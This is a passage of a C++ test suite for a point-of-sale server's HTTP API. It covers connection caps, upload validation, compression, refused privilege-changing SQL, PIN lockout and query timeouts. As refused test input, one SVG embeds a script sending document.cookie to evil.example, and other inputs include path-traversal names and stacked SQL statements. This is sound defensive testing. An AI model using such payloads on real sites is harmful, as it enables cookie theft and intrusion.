    sockaddr_in to{};
    to.sin_family = AF_INET;
    to.sin_port = htons(static_cast<std::uint16_t>(port));
    to.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    // Binding the near end to another 127.x.x.x address lets one machine appear as several
    // clients. The port is left at zero, so the system picks one.
    EXPECT_EQ(::bind(s, reinterpret_cast<sockaddr*>(&local), sizeof local), 0);
    EXPECT_EQ(::connect(s, reinterpret_cast<sockaddr*>(&to), sizeof to), 0);
    // The empty line that ends a head is missing, so the server has to go on waiting. The caller
    // owns the returned socket and may send that line later to complete the request.
    const std::string head = "GET /api/ping HTTP/1.1\r\nHost: x\r\n";
    ::send(s, head.data(), head.size(), MSG_NOSIGNAL);
    return s;
}

// True once the server has closed the connection, whatever it answered first (within 10 s).
bool closed_by_server(int s) {
    const auto end = std::chrono::steady_clock::now() + 10s;
    while (std::chrono::steady_clock::now() < end) {
        pollfd p{s, POLLIN, 0};
        if (::poll(&p, 1, 1000) <= 0) continue;
        char buf[512];
        const ssize_t n = ::recv(s, buf, sizeof buf, 0);
        // Bytes of an answer are read and dropped until the end comes. Zero means a proper close
        // and gives true; an error such as a reset gives false.
        if (n <= 0) return n == 0;
    }
    return false;
}

// True while the connection is open and unanswered, at this moment.
bool still_open(int s) {
    // A timeout of zero only looks and does not wait. Both waiting data and a close would make
    // poll report the socket, so a result of 0 means neither has happened.
    pollfd p{s, POLLIN, 0};
    return ::poll(&p, 1, 0) == 0;
}

// Unfinished requests hold no more of the server than one address may: one
// beyond the cap is answered 429 unread and closed, a head that does not come in time closes
// its connection, and others are answered meanwhile.
TEST_F(Routes, UnfinishedRequestsAreBoundedByTimeAndByAddress) {
    // Sixty seconds for a head is far longer than this part of the test, so a connection that ends
    // here does so because of the cap of 4 and not because of time.
    ctx->connection_limits = server::ConnectionLimits{60'000ms, 4};
    std::vector<int> held;
    for (int i = 0; i < 5; ++i) held.push_back(unfinished_request("127.0.0.7", port));
    // Which of the five reached the server last is the server's to say: exactly one is closed.
    std::vector<pollfd> polls;
    for (int s : held) polls.push_back(pollfd{s, POLLIN, 0});
    // poll returns as soon as one socket has something to report, and the count must be 1. The
    // other four are looked at again after the refused one has closed.
    ASSERT_EQ(::poll(polls.data(), polls.size(), 10'000), 1) << "one beyond the cap is closed";
    int refused = -1;
    for (int i = 0; i < 5; ++i)
        if (polls[static_cast<std::size_t>(i)].revents != 0) refused = i;
    // The buffer starts as zeros and recv may fill all but its last byte, so it can be read as a
    // text afterwards. rfind with position 0 then asks whether that text begins with the status
    // line.
    char refusal[64] = {};
    ASSERT_GT(::recv(held[static_cast<std::size_t>(refused)], refusal, sizeof refusal - 1, 0), 0);
    EXPECT_EQ(std::string(refusal).rfind("HTTP/1.1 429", 0), 0u) << refusal;
    EXPECT_TRUE(closed_by_server(held[static_cast<std::size_t>(refused)]));
    for (int i = 0; i < 5; ++i)
        if (i != refused) EXPECT_TRUE(still_open(held[static_cast<std::size_t>(i)])) << i;
    // Another address is served while they are held; so is the rest of a held one's request.
    httplib::Client other("127.0.0.1", port);
    auto ping = other.Get("/api/ping");
    ASSERT_TRUE(ping);
    EXPECT_EQ(ping->status, 200);
    // Takes a connection that was not refused: the second if the first was the refused one,
    // otherwise the first. The two characters sent next are the missing empty line, and the 200
    // shows that the part of the head received before was kept.
    const int finished = held[refused == 0 ? 1 : 0];
    ::send(finished, "\r\n", 2, MSG_NOSIGNAL);
    pollfd p{finished, POLLIN, 0};
    ASSERT_EQ(::poll(&p, 1, 10'000), 1);
    char answer[16] = {};
    ASSERT_GT(::recv(finished, answer, sizeof answer - 1, 0), 0);
    EXPECT_EQ(std::string(answer).rfind("HTTP/1.1 200", 0), 0u) << answer;
    for (int s : held) ::close(s);

    // A head that does not come in time closes its connection.
    ctx->connection_limits = server::ConnectionLimits{50ms, 4};
    // A different address, so the connections held before cannot count against this one, and its
    // end must come from the 50 ms limit.
    const int slow = unfinished_request("127.0.0.8", port);
    EXPECT_TRUE(closed_by_server(slow));
    ::close(slow);
}

// A picture of one red pixel, as a 24-bit BMP.
std::string one_pixel_bmp() {
    // 14 bytes of file header, 40 of info header and 4 of pixels make 58. A row is padded to a
    // multiple of four, so the three colour bytes take up four. Fields not set below stay zero.
    std::string b(58, '\0');
    // BMP numbers are stored lowest byte first: 58 becomes 3A 00 00 00.
    auto put32 = [&b](std::size_t at, std::uint32_t v) {
        for (int i = 0; i < 4; ++i) b[at + i] = static_cast<char>((v >> (8 * i)) & 0xFF);
    };
    b[0] = 'B';
    b[1] = 'M';
    put32(2, 58);    // file size
    put32(10, 54);   // pixels' offset
    put32(14, 40);   // info header size
    put32(18, 1);    // width
    put32(22, 1);    // height
    b[26] = 1;       // planes
    b[28] = 24;      // bits per pixel
    put32(34, 4);    // pixel bytes
    b[56] = '\xFF';  // blue, green, red: red
    return b;
}

// The same picture as the device stores it in the format.
std::string picture_as(const std::string& format) {
    // Goes through the same conversion that makes the device's own pictures, so its result can be
    // compared byte for byte with what the server stored. If the conversion fails, the reason
    // comes back in place of the picture and shows up in the failing check.
    qm::ImageOptions options;
    options.format = format;
    auto made = qm::process_image(one_pixel_bmp(), options);
    return made ? qm::base64_decode(made.value().data_b64).value() : std::string("failed: " + made.error());
}

TEST_F(Routes, MediaRoundTripAndRefusals) {
    const std::string sent = picture_as("png");
    ASSERT_EQ(qm::sniff_image_format(sent), qm::ImageFormat::Png) << sent;
    // The upload is re-encoded before it is stored, so the checksum and size in the reply have to
    // describe the file on disk, which is read back for the comparison.
    auto up = post("/api/media/upload", {{"filename", "p1.png"}, {"data_b64", qm::base64_encode(sent)}});
    ASSERT_EQ(up->status, 200) << up->body;
    // The key is the name: where the server keeps its files is not the counter's to know.
    const std::string key = body(up)["storage_key"];
    EXPECT_EQ(key, "p1.png");
    const auto stored = (dir.path / "media" / "p1.png").string();
    // Stored as the device's own pictures are, and described as stored.
    const std::string bytes = qm::testing::slurp(stored);
    EXPECT_EQ(bytes, picture_as("png"));
    EXPECT_EQ(body(up)["checksum"], qm::sha256_hex(bytes));
    EXPECT_EQ(body(up)["stored_size"], bytes.size());
    EXPECT_EQ(qm::testing::names_in(dir.path / "media"), std::vector<std::string>{"p1.png"}) << "no temporary left";
    // Even the same content under a name already in use is refused with 409, and the file stays as
    // it was.
    auto again = post("/api/media/upload", {{"filename", "p1.png"}, {"data_b64", qm::base64_encode(sent)}});
    EXPECT_EQ(again->status, 409);
    EXPECT_EQ(qm::testing::slurp(stored), bytes) << "never replaced";

    // Stored only in the forms the app itself stores files in; everything else is refused with why.
    const std::string svg = "<?xml version=\"1.0\"?><svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\">"
                            "<script>fetch('http://evil.example/'+document.cookie)</script><rect width=\"4\" height=\"4\"/></svg>";
    const std::string document = "%PDF-1.4 a bill from the supplier";
    struct Kind {
        std::string name, bytes;
        const char* error;  // null: stored
    };
    // A file is judged by its name's ending and by its content together. t5 begins like a PNG but
    // holds no picture, t7 is a real PNG named .jpg, and t14 is proper gzip refused for the SVG
    // inside. The `s` suffix keeps the zero bytes in the middle of a text, which would otherwise
    // end it.
    const std::vector<Kind> kinds = {
        {"t1.jpg", picture_as("jpeg"), nullptr},
        {"t2.jpeg", picture_as("jpeg"), nullptr},
        {"t3.webp", picture_as("webp"), nullptr},
        {"t4.gz", qm::gzip_compress(document, 6).value(), nullptr},
        {"t5.png", "\x89PNG\r\n\x1a\nand then plain text, not a picture", qm::kNotTheNamedImage},
        {"t6.png", "<html>not a picture</html>", qm::kNotTheNamedImage},
        {"t7.jpg", sent, qm::kNotTheNamedImage},
        {"t8.WEBP", "RIFF\x10\0\0\0WEBPVP8 "s, qm::kNotTheNamedImage},
        {"t9.exe", "MZ\x90\0\x03\0\0\0\x04\0\0\0\xff\xff"s, qm::kNotAStoredKind},
        {"t10.svg", svg, qm::kNotAStoredKind},
        {"t11.gif", "GIF89a....", qm::kNotAStoredKind},
        {"t12.pdf", document, qm::kNotAStoredKind},
        {"t13", document, qm::kNotAStoredKind},
        {"t14.gz", qm::gzip_compress(svg, 6).value(), qm::kSvgNotStored},
    };
    for (const auto& k : kinds) {
        auto r = post("/api/media/upload", {{"filename", k.name}, {"data_b64", qm::base64_encode(k.bytes)}});
        EXPECT_EQ(r->status, k.error ? 400 : 200) << k.name << ": " << r->body;
        if (k.error) EXPECT_EQ(body(r)["error"], k.error) << k.name;
        EXPECT_EQ(std::filesystem::exists(dir.path / "media" / k.name), k.error == nullptr) << k.name;
        if (!k.error) {
            const std::string kept = qm::testing::slurp(dir.path / "media" / k.name);
            EXPECT_EQ(body(r)["checksum"], qm::sha256_hex(kept)) << k.name;
            // A picture is kept re-encoded, a compressed file as sent.
            EXPECT_EQ(kept, k.name.ends_with(".gz") ? k.bytes : picture_as(k.name.ends_with(".webp") ? "webp" : "jpeg")) << k.name;
            // Clears the stored file away, so the folder's listing after the uploads can be
            // expected to hold p1.png alone.
            std::filesystem::remove(dir.path / "media" / k.name);
        }
    }
    // The first two bytes are the mark of a gzip file, but the rest cannot be unpacked. The reason
    // after the fixed opening may vary, so just the opening is compared.
    auto bad_gzip = post("/api/media/upload", {{"filename", "t15.gz"}, {"data_b64", qm::base64_encode("\x1f\x8b but not gzip")}});
    EXPECT_EQ(bad_gzip->status, 400);
    EXPECT_EQ(body(bad_gzip)["error"].get<std::string>().rfind("The file is not the compressed file its name says: ", 0), 0u);

    struct Upload {
        std::string name, data;
        int status;
    };
    // The first seven vary the name: separators, two dots, a colon, 256 characters, and nothing at
    // all. The last three vary the data: padding left off, a line break inside, and QUJ=, where 18
    // bits carry two bytes and the two bits left over are 01 instead of zero.
    const std::vector<Upload> uploads = {
        {"a/b.png", "AAAA", 400}, {"a\\b.png", "AAAA", 400}, {"..", "AAAA", 400}, {"a..png", "AAAA", 400},
        {"C:x.png", "AAAA", 400}, {std::string(256, 'n'), "AAAA", 400}, {"", "AAAA", 400},
        {"ok.png", "QQ", 400},    {"ok.png", "QUJD\nRA==", 400},       {"ok.png", "QUJ=", 400},
    };
    for (const auto& u : uploads) {
        auto r = post("/api/media/upload", {{"filename", u.name}, {"data_b64", u.data}});
        EXPECT_EQ(r->status, u.status) << u.name << " " << u.data << ": " << r->body;
    }
    EXPECT_EQ(body(post("/api/media/upload", {{"filename", "x.png"}, {"data_b64", "QQ"}}))["error"].get<std::string>().rfind(
                  "Invalid base64: ", 0),
              0u);
    // A body this large is answered with 413, and the listing that follows shows that nothing of
    // it was stored.
    auto huge = post("/api/media/upload", {{"filename", "big.png"}, {"data_b64", std::string(2'100'000, 'A')}});
    EXPECT_EQ(huge->status, 413);
    EXPECT_EQ(qm::testing::names_in(dir.path / "media"), std::vector<std::string>{"p1.png"});

    // This folder lies beside the media folder and its name begins with the same letters.
    // Comparing paths merely as texts would take it for a part of "media"; the row 'sib' checks
    // that it is not.
    std::filesystem::create_directories(dir.path / "media-x");
    std::ofstream(dir.path / "media-x" / "s.png") << "secret";
    std::ofstream(dir.path / "media" / "gone.png") << "soon";
    // One row for each way a read can end. 'up' leads to the existing p1.png but by way of "..",
    // and is still answered as not found; 'dead' has a deletion date; 'local' keeps its data in
    // the row itself.
    exec_on_writer(*ctx->db,
                   "INSERT INTO media_files (id, storage_type, storage_key, blob_data, compression, original_mime, "
                   "stored_mime, deleted_at) VALUES "
                   "('fs', 'filesystem', '" + key + "', NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('full', 'filesystem', '" + stored + "', NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('local', 'local', NULL, 'not base64!', 'gzip', NULL, 'application/gzip', NULL),"
                   "('dead', 'filesystem', '" + key + "', NULL, 'none', 'image/png', 'image/png', '2025-01-01'),"
                   "('up', 'filesystem', '" + (dir.path / "media" / ".." / "media" / "p1.png").string() +
                       "', NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('sib', 'filesystem', '" + (dir.path / "media-x" / "s.png").string() +
                       "', NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('s3', 's3', 'k', NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('nokey', 'filesystem', NULL, NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('noblob', 'local', NULL, NULL, 'none', 'image/png', 'image/png', NULL),"
                   "('gone', 'filesystem', '" + (dir.path / "media" / "gone.png").string() +
                       "', NULL, 'none', 'image/png', 'image/png', NULL)");
    // The file goes after its row was written, so the row points to something that is no longer
    // there. That case is told apart from an unknown id by its status, 500 instead of 404.
    std::filesystem::remove(dir.path / "media" / "gone.png");
    EXPECT_EQ(body(get("/api/media/fs")),
              (Json{{"data_b64", qm::base64_encode(bytes)}, {"compression", "none"}, {"original_mime", "image/png"},
                    {"stored_mime", "image/png"}}));
    EXPECT_EQ(body(get("/api/media/full")), body(get("/api/media/fs"))) << "a row keeping the full path, as older ones do";
    // Data kept in the row is passed on as it stands, without being decoded or checked, which is
    // why a text that is not base64 comes back unchanged. A missing original type is answered as
    // application/octet-stream.
    EXPECT_EQ(body(get("/api/media/local")),
              (Json{{"data_b64", "not base64!"}, {"compression", "gzip"}, {"original_mime", "application/octet-stream"},
                    {"stored_mime", "application/gzip"}}));
    struct Get {
        const char* id;
        int status;
        const char* error;
    };
    for (const Get& g : {Get{"missing", 404, "Not found"}, Get{"dead", 404, "Not found"}, Get{"up", 404, "Not found"},
                         Get{"sib", 404, "Not found"}, Get{"s3", 404, "Unsupported storage type"},
                         Get{"nokey", 404, "No storage key"}, Get{"noblob", 404, "No blob data"}}) {
        auto r = get(std::string("/api/media/") + g.id);
        EXPECT_EQ(r->status, g.status) << g.id;
        EXPECT_EQ(body(r)["error"], g.error) << g.id;
    }
    EXPECT_EQ(get("/api/media/gone")->status, 500) << "a file gone missing is a failure, not a missing row";
    EXPECT_EQ(get("/api/media/fs", "nobody")->status, 401);
}

}  // namespace

namespace {

// An accept that fails (here: the listener shut under the library's loop)
// does not stop the server: it listens again on its port and answers.
TEST(CompressionRule, GzipIsAcceptedByNameOrStarWithAQualityAboveZero) {
    struct Case {
        const char* header;
        bool accepted;
    };
    // The coding's name has to match as a whole and in either case, so "gzipped" does not count,
    // while the old name "x-gzip" does. A quality of 0 means the client refuses the coding, and an
    // empty header accepts nothing.
    for (const Case& c : {Case{"gzip", true}, Case{"br, gzip", true}, Case{"GZIP;q=0.5", true}, Case{"*", true},
                          Case{"br", false}, Case{"gzip;q=0", false}, Case{"deflate, br;q=1", false}, Case{"", false},
                          Case{"x-gzip", true}, Case{"gzipped", false}})
        EXPECT_EQ(server::accepts_gzip(c.header), c.accepted) << c.header;
}

// SVG is compressed although it is an image type, because it is text; PNG and JPEG are packed
// already. An unknown type, given as empty, is compressed as well.
TEST(CompressionRule, EveryTypeButGrpcImagesAndTheEventStreamIsCompressed) {
    struct Case {
        const char* type;
        bool compressed;
    };
    for (const Case& c : {Case{"application/json", true}, Case{"text/plain; charset=utf-8", true},
                          Case{"application/octet-stream", true}, Case{"image/svg+xml", true}, Case{"", true},
                          Case{"image/png", false}, Case{"image/jpeg", false}, Case{"application/grpc+proto", false},
                          Case{"text/event-stream", false}})
        EXPECT_EQ(server::compressible_type(c.type), c.compressed) << c.type;
}

TEST_F(Routes, RepliesAreGzippedOnlyByTheServersOwnRule) {
    const Json query = {{"sql", "SELECT 'Bilal Traders of Anarkali Bazaar, Lahore' AS name"}, {"params", Json::array()}, {"method", "all"}};
    // The client is told not to unpack the reply, so the test sees the body and headers as they
    // were sent.
    auto ask = [&](const char* accept, const Json& body) {
        httplib::Client c("127.0.0.1", port);
        c.set_decompress(false);
        httplib::Headers h{{"Authorization", "Bearer " + token}};
        if (accept) h.emplace("Accept-Encoding", accept);
        return c.Post("/api/query", h, body.dump(), "application/json");
    };
    // Brotli offered first: still gzip, the one coding the server uses, and "vary" says so.
    auto packed = ask("br, gzip", query);
    ASSERT_TRUE(packed);
    EXPECT_EQ(packed->get_header_value("Content-Encoding"), "gzip");
    EXPECT_EQ(packed->get_header_value("Vary"), "origin, access-control-request-method, access-control-request-headers, accept-encoding");
    auto plain = qm::gzip_decompress(packed->body);
    ASSERT_TRUE(plain) << plain.error();
    EXPECT_EQ(Json::parse(plain.value())["rows"][0][0], "Bilal Traders of Anarkali Bazaar, Lahore");
    // The length has to be that of the packed body. With the length of the plain text, the client
    // would wait for bytes that never come.
    EXPECT_EQ(packed->get_header_value("Content-Length"), std::to_string(packed->body.size()));

    // Without gzip accepted, the same reply goes as it is.
    for (const char* accept : {"br", "gzip;q=0", static_cast<const char*>(nullptr)}) {
        auto r = ask(accept, query);
        ASSERT_TRUE(r);
        EXPECT_FALSE(r->has_header("Content-Encoding")) << (accept ? accept : "none");
        EXPECT_EQ(r->get_header_value("Vary"), "origin, access-control-request-method, access-control-request-headers");
        EXPECT_EQ(Json::parse(r->body)["rows"][0][0], "Bilal Traders of Anarkali Bazaar, Lahore");
    }

    // A reply under 32 bytes is not worth compressing.
    auto small = ask("gzip", {{"sql", "SELECT 1"}, {"params", Json::array()}, {"method", "all"}});
    ASSERT_TRUE(small);
    EXPECT_EQ(small->status, 200);
    // Checks first that the reply really lies below the floor, so that the missing header can be
    // put down to its size.
    ASSERT_LT(small->body.size(), server::kCompressFloorBytes);
    EXPECT_FALSE(small->has_header("Content-Encoding"));
}

TEST_F(Routes, TheServerKeepsAcceptingAfterAnAcceptFailure) {
    // A first answered request shows that the server is accepting before its accept is broken.
    ASSERT_EQ(post("/api/query", {{"sql", "SELECT 1"}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}})->status, 200);
    // Two rounds, because a server that recovers once might still not recover again.
    for (int round = 1; round <= 2; ++round) {
        SCOPED_TRACE(round);
        ::testing::internal::CaptureStderr();
        http->break_accept_for_tests();
        for (int waited = 0; http->accept_restarts() < round && waited < 10'000; ++waited)
            std::this_thread::sleep_for(1ms);
        // The capture ends before the first check that can leave the test; otherwise a failure
        // there would leave the error stream captured for the tests that follow.
        const std::string err = ::testing::internal::GetCapturedStderr();
        ASSERT_EQ(http->accept_restarts(), round);
        EXPECT_NE(err.find("listening again on port"), std::string::npos) << err;
        EXPECT_TRUE(http->running());
        auto r = post("/api/query", {{"sql", "SELECT 2"}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}});
        ASSERT_TRUE(r);
        EXPECT_EQ(body(r), Json::parse(R"({"rows":[[2]]})"));
    }
    // A stop that was asked for must not be taken for a failed accept: the server stays down, and
    // the next request gets no answer at all.
    http->stop();
    EXPECT_FALSE(http->running());
    EXPECT_FALSE(post("/api/query", {{"sql", "SELECT 3"}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}}));
}

}  // namespace

namespace {

// The counter's probes of who may do what, over HTTP with its own session.
struct Access : Routes {
    // Used for both the owner and the switched-off user. The same PIN fits both, so when the
    // second is turned away, the reason is the switch and not a wrong PIN.
    static constexpr const char* kOwnerHash = "pbkdf2$1000$MDEyMzQ1Njc4OWFiY2RlZg==$NmMlNUSNWcTiMbsUn9noE/Q4Ze/uMyH5yL/o/rQTsEQ=";
    // The base has to run first: it opens the database and pairs the counter. The tables for
    // users, roles and devices are added afterwards, and `meta` gets the column that holds the
    // lockouts as JSON, empty at the start.
    void SetUp() override {
        Routes::SetUp();
        exec_on_writer(*ctx->db,
                       "CREATE TABLE users (id TEXT PRIMARY KEY, business_id TEXT, name TEXT, pin_hash TEXT, role TEXT,"
                       " active INTEGER, can_login INTEGER, deleted_at TEXT);"
                       "CREATE TABLE roles (id TEXT PRIMARY KEY, business_id TEXT, key TEXT, full_access INTEGER,"
                       " permissions TEXT);"
                       "CREATE TABLE devices (id TEXT PRIMARY KEY, business_id TEXT, name TEXT);"
                       "ALTER TABLE meta ADD COLUMN pin_lockouts TEXT NOT NULL DEFAULT '{}';"
                       "INSERT INTO meta (key, value) VALUES ('device', 'srv');"
                       "INSERT INTO devices VALUES ('srv', 'b1', 'Server');"
                       "INSERT INTO roles VALUES ('r1', 'b1', 'cashier', 0, '[\"pos\"]');");
        // Three users for the sign-in test: an owner with a salted hash, one with an older
        // unsalted hash, and one whose `active` is 0.
        exec_on_writer(*ctx->db, std::string("INSERT INTO users VALUES ('owner', 'b1', 'Owner', '") + kOwnerHash +
                                     "', 'owner', 1, 1, NULL),"
                                     " ('old', 'b1', 'Old', 'f3e055913a0b1eb0f07317896f9a1bc466b9a50db85a7f882f3ffde9ffb23aca',"
                                     " 'cashier', 1, 1, NULL), ('off', 'b1', 'Off', '"
                                     + kOwnerHash + "', 'cashier', 0, 1, NULL);");
    }
    httplib::Result query(const std::string& sql, const char* method = "run") {
        return post("/api/query", {{"sql", sql}, {"params", Json::array()}, {"method", method}, {"defer_capture", false}});
    }
    Json sign_in(const std::string& user, const std::string& pin) {
        return body(post("/api/auth/user", {{"user_id", user}, {"pin", pin}}));
    }
};

}  // namespace

TEST_F(Access, ACounterCannotChangeWhoMayDoWhatNorTheDevicesOrTheBusiness) {
    const std::vector<std::string> refused = {
        "UPDATE roles SET full_access = 1, permissions = '[\"*\"]'",
        "INSERT INTO roles (id, business_id, key, full_access) VALUES ('r2', 'b1', 'boss', 1)",
        "DELETE FROM users WHERE role = 'owner'",
        "UPDATE users SET active = 0, can_login = 0",
        "UPDATE devices SET name = 'Mine'",
        "UPDATE businesses SET name = 'Mine'",
        "UPDATE meta SET pin_lockouts = '{}'",
        "UPDATE customers SET business_id = 'b2'",
    };
    // Opened before the loop, so that each statement is tried in three ways: as "run", as "all",
    // and inside a transaction. The eight statements make 24 refusals.
    ASSERT_EQ(body(post("/api/tx/begin", Json::object())), Json::parse(R"({"tx_id":1})"));
    for (const auto& sql : refused) {
        for (const char* method : {"run", "all"}) {
            auto r = query(sql, method);
            ASSERT_TRUE(r) << sql;
            EXPECT_EQ(r->status, 400) << sql << ": " << r->body;
            EXPECT_NE(body(r)["error"].get<std::string>().find("Statement refused: "), std::string::npos) << r->body;
        }
        auto in_tx = post("/api/tx/run", {{"tx_id", 1}, {"sql", sql}, {"params", Json::array()}, {"method", "run"}});
        EXPECT_EQ(in_tx->status, 400) << sql << ": " << in_tx->body;
    }
    // The refusals inside the transaction did not end it: it can still be committed, and there is
    // nothing in it to store.
    EXPECT_EQ(body(post("/api/tx/commit", {{"tx_id", 1}})), Json::parse(R"({"ok":true})"));
    // A refusal alone does not prove that nothing was written, so the tables are read directly and
    // compared with the rows set up at the start.
    EXPECT_EQ(rows_of(*ctx->db, "SELECT id, role, active, can_login FROM users ORDER BY id"),
              Json::parse(R"([["off","cashier",0,1],["old","cashier",1,1],["owner","owner",1,1]])"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT count(*), max(full_access) FROM roles"), Json::parse("[[1,0]]"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT name FROM devices"), Json::parse(R"([["Server"]])"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT name FROM businesses"), Json::parse(R"([["Shop"]])"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT business_id FROM customers"), Json::parse(R"([["b1"]])"));
    // A sale still goes through.
    auto sale = query("INSERT INTO orders (id, business_id, total_cents) VALUES ('o1', 'b1', 500)");
    EXPECT_EQ(sale->status, 200) << sale->body;
}

TEST_F(Access, ACounterReadsNoPinHashAndItsSignInIsCheckedByTheServer) {
    // The hash column comes back as null and not as an error, so a client that reads whole user
    // rows goes on working. The second text hides the column behind a WITH, where it has to be
    // null too.
    for (const std::string sql : {"SELECT name, role, pin_hash FROM users ORDER BY id",
                                  "WITH h AS (SELECT name, role, pin_hash FROM users) SELECT * FROM h ORDER BY name"}) {
        auto r = body(query(sql, "all"));
        for (const auto& row : r["rows"]) EXPECT_TRUE(row[2].is_null()) << sql << ": " << r.dump();
        EXPECT_EQ(r["rows"].size(), 3u) << r.dump();
    }
    // Here the hashes are gathered into one value inside the statement. Three nulls show that the
    // column is blanked where it is read; blanking result columns by their name would have missed
    // this.
    auto batch = body(post("/api/query-batch", {{"queries", {{{"sql", "SELECT json_group_array(pin_hash) FROM users"},
                                                              {"params", Json::array()}}}}}));
    EXPECT_EQ(batch, Json::parse(R"({"results":[{"rows":[["[null,null,null]"]]}]})"));
    // Yes or no, never the hash; an old unsalted hash still matches.
    EXPECT_EQ(sign_in("owner", "24680"), Json::parse(R"({"ok":true,"locked_ms":0})"));
    EXPECT_EQ(sign_in("old", "1357"), Json::parse(R"({"ok":true,"locked_ms":0})"));
    EXPECT_EQ(sign_in("off", "24680"), Json::parse(R"({"ok":false,"locked_ms":0})")) << "a switched-off user";
    // An unknown user gets the same reply as a switched-off one, so the reply does not tell
    // whether a user exists.
    EXPECT_EQ(sign_in("nobody", "24680"), Json::parse(R"({"ok":false,"locked_ms":0})"));
    // Wrong PINs count in the server's own lockout: the third locks for 30 s,
    // and while locked even the right PIN is not looked at.
    EXPECT_EQ(sign_in("owner", "11111")["locked_ms"], 0);
    EXPECT_EQ(sign_in("owner", "22222")["locked_ms"], 0);
    EXPECT_EQ(sign_in("owner", "33333"), Json::parse(R"({"ok":false,"locked_ms":30000})"));
    // The correct PIN during the lock is refused as well. The remaining time is checked against 25
    // seconds and not 30, which leaves five for the time used up since the lock began.
    auto locked = sign_in("owner", "24680");
    EXPECT_FALSE(locked["ok"].get<bool>());
    EXPECT_GT(locked["locked_ms"].get<std::int64_t>(), 25'000);
    // The count is kept in the database and still stands at 3, so the attempt made during the lock
    // was neither added nor allowed to reset it.
    const Json record = Json::parse(rows_of(*ctx->db, "SELECT pin_lockouts FROM meta")[0][0].get<std::string>());
    EXPECT_EQ(record["owner"]["attempts"], 3);
    EXPECT_GT(record["owner"]["lockedUntil"].get<std::int64_t>(), 0);
    // Without a session, nothing is answered.
    httplib::Client anonymous("127.0.0.1", port);
    EXPECT_EQ(anonymous.Post("/api/auth/user", R"({"user_id":"owner","pin":"24680"})", "application/json")->status, 401);
}

TEST_F(Access, ATextOfTwoStatementsIsRefusedAndNothingOfItRuns) {
    for (const char* method : {"all", "run"}) {
        // The harmless SELECT comes first, so a check of the beginning alone would let the update
        // behind it pass.
        auto r = query("SELECT 1; UPDATE meta SET pin_lockouts = 'x'", method);
        EXPECT_EQ(r->status, 400) << r->body;
        EXPECT_EQ(body(r), (Json{{"error", server::kMoreThanOneStatement}}));
        // Each of these two would be allowed alone. The name read at the end shows that not even
        // the first of them ran.
        auto w = query("UPDATE customers SET name = 'A'; UPDATE customers SET name = 'B'", method);
        EXPECT_EQ(w->status, 400) << w->body;
    }
    EXPECT_EQ(rows_of(*ctx->db, "SELECT pin_lockouts FROM meta"), Json::parse(R"([["{}"]])"));
    EXPECT_EQ(rows_of(*ctx->db, "SELECT name FROM customers"), Json::parse(R"([["Bilal"]])"));
}

namespace {

// As a counter sent it (a text not beginning with SELECT runs on the writer),
// and as a read the readers take.
constexpr const char* kEndless = "WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x+1 FROM c) SELECT count(*) FROM c";
// The recursion has no end and count(*) needs all of its rows, so no row ever comes out. A stop
// that is looked for just between result rows would never take effect; it has to work inside the
// statement.
const std::string kEndlessSelect = std::string("SELECT (") + kEndless + ")";

// True while some connection of the server is busy with a statement (its lock is held).
bool a_connection_is_busy(server::ServerDb& db) {
    // Tries the lock without waiting. If it was free, the probe holds it for a moment and gives it
    // back on return, so the answer is true of that moment alone.
    auto busy = [](std::mutex& m) {
        std::unique_lock lock(m, std::try_to_lock);
        return !lock.owns_lock();
    };
    if (busy(db.writer.mutex)) return true;
    for (auto& r : db.readers)
        if (busy(r->mutex)) return true;
    return false;
}

template <typename Pred>
bool wait_until(Pred done, std::chrono::milliseconds limit = 10s) {
    // The condition is tested before the time, so it is looked at at least once even with a very
    // short limit.
    const auto until = std::chrono::steady_clock::now() + limit;
    while (!done()) {
        if (std::chrono::steady_clock::now() > until) return false;
        std::this_thread::sleep_for(1ms);
    }
    return true;
}

// A statement from a paired counter that never ends is stopped past the
// server's bound and refused with why, on every route that runs one, and
// the connection it held answers the next statement.
TEST_F(Routes, ACountersEndlessStatementIsRefusedPastTheBoundOnEveryRoute) {
    // Changed directly in the limits the running server uses, so that each endless statement costs
    // the test about 300 ms.
    ctx->db->limits->bound_ms = 300;
    const std::string time_up = server::counter_statement_time_up_text(300ms);
    EXPECT_EQ(time_up,
              "Statement refused: it ran longer than 0.3 seconds, the longest a counter's statement may run on the server, "
              "and was stopped. Ask for a shorter period or fewer rows at a time");
    const std::string endless_write = std::string("INSERT INTO orders (id, business_id) ") +
                                      "WITH RECURSIVE c(x) AS (SELECT 1 UNION ALL SELECT x+1 FROM c) "
                                      "SELECT 'o' || count(*), 'b1' FROM c";
    auto query = [&](const std::string& sql, const char* method) {
        return post("/api/query", {{"sql", sql}, {"params", Json::array()}, {"method", method}, {"defer_capture", false}});
    };
    // The first text goes to the writer's connection and the second to a reader's; the endless
    // insert is tried with both methods. All four must be stopped with the same message.
    for (const auto& [sql, method] : std::vector<std::pair<std::string, const char*>>{
             {kEndless, "all"}, {kEndlessSelect, "all"}, {endless_write, "run"}, {endless_write, "all"}}) {
        auto r = query(sql, method);
        ASSERT_TRUE(r) << sql;
        EXPECT_EQ(r->status, 400) << method << " " << sql;
        EXPECT_EQ(body(r)["error"], time_up) << method << " " << sql;
    }
    // In a batch the time limit strikes the one statement: the answer before it is kept, and the
    // refusal stands in its place among the results.
    auto batch = post("/api/query-batch", {{"queries", Json::array({{{"sql", "SELECT 1"}, {"params", Json::array()}},
                                                                     {{"sql", kEndlessSelect}, {"params", Json::array()}}})}});
    EXPECT_EQ(body(batch), (Json{{"results", Json::array({{{"rows", Json::parse("[[1]]")}}, {{"error", time_up}}})}}));
    const auto tx = body(post("/api/tx/begin", Json::object()))["tx_id"];
    // The second statement gets the time-up message again and not "not open", so being stopped
